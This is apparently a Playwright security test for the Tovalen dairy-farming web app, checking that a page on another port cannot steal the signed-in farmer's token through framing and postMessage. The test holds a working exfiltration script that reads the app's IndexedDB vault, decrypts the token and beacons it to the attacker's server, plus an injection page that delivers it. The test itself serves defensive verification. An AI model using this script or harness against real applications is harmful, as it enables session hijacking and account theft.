import assert from 'node:assert/strict';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import { after, before, describe, test } from 'node:test';

import type { Browser, BrowserContext, Page, Route } from 'playwright-core';

import {
  appUrl,
  launchBrowser,
  openPhone,
  registerFarmer,
  screenshotDir,
  see,
  serviceRoot,
  shot,
  signIn,
  text,
  type PhonePage,
} from '../support';

/*
 * A page of another port on the same host (in production: a sibling subdomain) goes after
 * the farmer's token: it frames the app's dashboard frame page (without a sandbox, with
 * one, and with one that keeps the origin), frames the app itself, opens the frame page
 * as a window of its own, and hands each of them a script. Wherever that script runs it
 * reports its origin, opens the app's sealed store, decrypts the token with the app's own
 * key and sends it home. The attacker's server must hear nothing at all.
 */

const SIGNED_IN_TITLE = 'Tovalen';
const LOGIN_TEXT = 'Ingia kwenye akaunti yako';
const NO_MILK_YET =
  'Hakuna taafia yoyote, tafadhali bonyeza kitufe cha njano hapo chini ili uweze kuingiza kiasi cha maziwa.';

/**
 * The script handed over, as the attacker writes it (plain script: it runs in the page, not
 * here); it is called with the attacker's origin.
 */
const STEAL = `function (home) {
  function tell(path, body) {
    // The test's own ear as well: the browser keeps a page of a sandbox from reaching a
    // server on loopback, where the attacker's stands here (a real one's would not be).
    try { window.__attackerHeard(path, body || ''); } catch (e) {}
    try { navigator.sendBeacon(home + path, body || ''); } catch (e) {}
    new Image().src = home + path + (path.indexOf('?') < 0 ? '?' : '&') + 'b=' + encodeURIComponent(body || '');
  }
  tell('/ran?origin=' + encodeURIComponent(self.origin));
  try {
    var open = indexedDB.open('tovalen-secure');
    open.onerror = function () { tell('/failed', String(open.error)); };
    open.onsuccess = function () {
      try {
        var store = open.result.transaction('vault', 'readonly').objectStore('vault');
        var key = store.get('token-key');
        var sealed = store.get('access_token');
        sealed.onsuccess = function () {
          if (!key.result || !sealed.result) return tell('/empty');
          crypto.subtle.decrypt({ name: 'AES-GCM', iv: sealed.result.iv }, key.result, sealed.result.data).then(
            function (plain) { tell('/token', new TextDecoder().decode(plain)); },
            function (error) { tell('/failed', String(error)); });
        };
      } catch (error) { tell('/failed', String(error)); }
    };
  } catch (error) { tell('/failed', String(error)); }
}`;

/** The attacker's page: every way in at once, the script handed over again and again for three seconds. */
function attackPage(app: string): string {
  return `<!DOCTYPE html>
<html lang="sw"><head><meta charset="utf-8"><title>Mgeni</title></head>
<body><h1>Ukurasa wa mgeni</h1>
<script>
  var app = ${JSON.stringify(app)};
  var payload = '<script>(' + ${JSON.stringify(STEAL)} + ')(' + JSON.stringify(location.origin) + ')<\\/script>';
  var windows = [];
  function frame(src, sandbox) {
    var element = document.createElement('iframe');
    if (sandbox !== null) element.setAttribute('sandbox', sandbox);
    element.src = src;
    document.body.appendChild(element);
    windows.push(function () { return element.contentWindow; });
  }
  frame(app + 'dashboard-frame.html', null);
  frame(app + 'dashboard-frame.html', 'allow-scripts');
  frame(app + 'dashboard-frame.html', 'allow-scripts allow-same-origin');
  frame(app, null);
  var opened = window.open(app + 'dashboard-frame.html', 'mgeni');
  windows.push(function () { return opened; });
  var rounds = 0;
  var timer = setInterval(function () {
    windows.forEach(function (target) {
      try { var w = target(); if (w) w.postMessage({ tovalen: 'page', html: payload }, '*'); } catch (e) {}
    });
    rounds += 1;
    if (rounds === 30) { clearInterval(timer); document.body.setAttribute('data-done', ''); }
  }, 100);
</script></body></html>`;
}

interface Attacker {
  origin: string;
  /** What reached the attacker's server, apart from its own page. */
  heard: string[];
  close: () => Promise<void>;
}

async function startAttacker(): Promise<Attacker> {
  const heard: string[] = [];
  const server = http.createServer((request, response) => {
    const chunks: Buffer[] = [];
    request.on('data', (chunk: Buffer) => chunks.push(chunk));
    request.on('end', () => {
      if (request.url === '/') {
        response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(attackPage(appUrl));
        return;
      }
      if (request.url !== '/favicon.ico')
        heard.push(`${request.method} ${request.url} ${Buffer.concat(chunks).toString()}`.trim());
      response.writeHead(204, { 'access-control-allow-origin': '*' }).end();
    });
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://localhost:${port}`,
    heard,
    close: () =>
      new Promise((resolve) => {
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}

/** A host that sends none of the headers the app's server sends: the pages' own checks alone. */
async function withoutHostHeaders(context: BrowserContext): Promise<() => Promise<void>> {
  const matches = (url: URL) => url.href.startsWith(appUrl);
  const strip = async (route: Route) => {
    const response = await route.fetch();
    const headers = { ...response.headers() };
    for (const name of ['content-security-policy', 'x-frame-options']) delete headers[name];
    await route.fulfill({ response, headers });
  };
  await context.route(matches, strip);
  // A document the journey fulfilled counts to Chromium as a public one, whose requests to the
  // loopback service it refuses: the farmer's own page must come from the host again.
  return () => context.unroute(matches, strip);
}

const listening = new WeakSet<BrowserContext>();

/** Runs the attack from a page of its own in the farmer's browser; answers what the attacker heard. */
async function attack(context: BrowserContext, attacker: Attacker, name: string): Promise<string[]> {
  if (!listening.has(context)) {
    listening.add(context);
    await context.exposeBinding('__attackerHeard', (_source, path: string, body: string) => {
      attacker.heard.push(`script ${path} ${body}`.trim());
    });
  }
  attacker.heard.length = 0;
  const page = await context.newPage();
  try {
    await page.goto(`${attacker.origin}/`);
    await page.locator('body[data-done]').waitFor({ state: 'attached', timeout: 15_000 });
    // Beacons and pictures of a script that did run would have arrived by now.
    await page.waitForTimeout(1_500);
    await page.screenshot({ path: join(screenshotDir, `attacks-${name}.png`) });
  } finally {
    for (const other of context.pages())
      if (other !== page && other.url().includes('dashboard-frame.html')) await other.close();
    await page.close();
  }
  return [...attacker.heard];
}

/** The keys the app's sealed store holds, read at the app's own origin. */
function vaultKeys(page: Page): Promise<string[]> {
  return page.evaluate(
    () =>
      new Promise<string[]>((resolve, reject) => {
        const open = indexedDB.open('tovalen-secure');
        open.onerror = () => reject(open.error);
        open.onsuccess = () => {
          const db = open.result;
          if (!db.objectStoreNames.contains('vault')) return resolve([]);
          const keys = db.transaction('vault', 'readonly').objectStore('vault').getAllKeys();
          keys.onsuccess = () => resolve(keys.result.map(String));
          keys.onerror = () => reject(keys.error);
        };
      }),
  );
}

/** A new farmer signed in on a phone; with the token the service handed out. */
async function signedIn(browser: Browser): Promise<PhonePage & { token: string }> {
  const farmer = await registerFarmer();
  const phone = await openPhone(browser);
  const answer = phone.page.waitForResponse((response) => response.url().endsWith('/login.php'));
  await signIn(phone.page, farmer.email, farmer.password);
  const token = ((await (await answer).json()) as { user: { access_token: string } }).user.access_token;
  await see(phone.page.getByRole('heading', { name: SIGNED_IN_TITLE, exact: true }).locator('visible=true'));
  return { ...phone, token };
}

async function signOut(page: Page): Promise<void> {
  await page.getByRole('button', { name: 'Fungua menyu' }).last().click();
  await (await see(text(page, 'Ondoka'))).click();
  await (await see(text(page, 'NDIYO'))).click();
  await see(text(page, LOGIN_TEXT));
}

describe('a page of another port on the same host', () => {
  let browser: Browser;
  let attacker: Attacker;
  before(async () => {
    browser = await launchBrowser();
    attacker = await startAttacker();
  });
  after(async () => {
    await attacker.close();
    await browser.close();
  });

  test("cannot run a script at the app's origin or take the token, with the host's headers or without them", async () => {
    const { page, errors, token } = await signedIn(browser);
    const context = page.context();

    assert.deepEqual(
      await attack(context, attacker, 'with-headers'),
      [],
      'the attacker heard from a script it handed over',
    );
    const withHostHeaders = await withoutHostHeaders(context);
    const heard = await attack(context, attacker, 'without-headers');
    assert.deepEqual(heard, [], 'the frame page ran the script it was handed');
    assert.ok(!heard.join('\n').includes(token));

    // The farmer's session is untouched by it all: the service still answers with the history.
    await withHostHeaders();
    await page.reload();
    await see(page.getByRole('heading', { name: SIGNED_IN_TITLE, exact: true }).locator('visible=true'));
    await see(text(page, NO_MILK_YET));
    await shot(page, 'after-the-attack');
    assert.deepEqual(errors, []);
  });

  test('finds nothing of the token once the farmer has signed out and closed the tab', async () => {
    const { page, errors } = await signedIn(browser);
    const context = page.context();
    assert.deepEqual((await vaultKeys(page)).sort(), ['access_token', 'token-key']);
    await signOut(page);
    // Gone from the store at the app's own origin: neither the sealed token nor its key.
    assert.deepEqual(await vaultKeys(page), []);
    assert.deepEqual(errors, []);
    await page.close();

    await withoutHostHeaders(context);
    assert.deepEqual(await attack(context, attacker, 'after-sign-out'), []);

    // A signed-out start still works, and still holds nothing.
    const next = await context.newPage();
    await next.goto(appUrl);
    await see(text(next, LOGIN_TEXT));
    await shot(next, 'signed-out-start');
    assert.deepEqual(await vaultKeys(next), []);
  });
});

test('"INGIA TENA" after the service refused the token leaves no token in the browser', async () => {
  const browser = await launchBrowser();
  try {
    const farmer = await registerFarmer();
    const { page, errors } = await openPhone(browser);
    // The service refuses the token from the milk history on.
    await page.route(`${serviceRoot}/api/milks`, (route) =>
      route.fulfill({
        status: 401,
        contentType: 'application/json',
        headers: { 'access-control-allow-origin': '*' },
        body: '{"success":false}',
      }),
    );
    await signIn(page, farmer.email, farmer.password);
    const again = await see(page.getByRole('button', { name: 'INGIA TENA' }).locator('visible=true'));
    await shot(page, 'session-expired');
    await again.click();
    await see(text(page, LOGIN_TEXT));
    assert.deepEqual(await vaultKeys(page), []);
    assert.deepEqual(errors, []);
  } finally {
    await browser.close();
  }
});
